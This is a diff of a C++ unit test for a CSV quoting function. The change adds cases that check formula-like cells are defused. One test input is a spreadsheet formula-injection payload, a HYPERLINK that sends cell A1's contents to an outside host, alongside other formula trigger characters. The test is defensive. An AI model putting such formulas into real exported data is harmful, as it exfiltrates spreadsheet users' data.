@@ -171,10 +171,14 @@ TEST(Competitors, NameMatching) {
   }
 }
 
-TEST(CsvFields, QuotesAreDoubled) {
+TEST(CsvFields, QuotesAreDoubledAndFormulasAreDefused) {
   EXPECT_EQ(csv_quoted(""), "\"\"");
   EXPECT_EQ(csv_quoted("say \"hi\""), "\"say \"\"hi\"\"\"");
   EXPECT_EQ(csv_quoted("a,b\nc"), "\"a,b\nc\"");
+  for (const char* formula : {"=HYPERLINK(\"http://x/\"&A1)", "+1", "-2+3", "@SUM(A1)", "\tx", "\rx"}) {
+    EXPECT_EQ(csv_quoted(formula).substr(0, 2), "\"'") << formula;
+  }
+  EXPECT_EQ(csv_quoted("a=1"), "\"a=1\"");
 }
 
 TEST(PortraitTrend, Changes) {
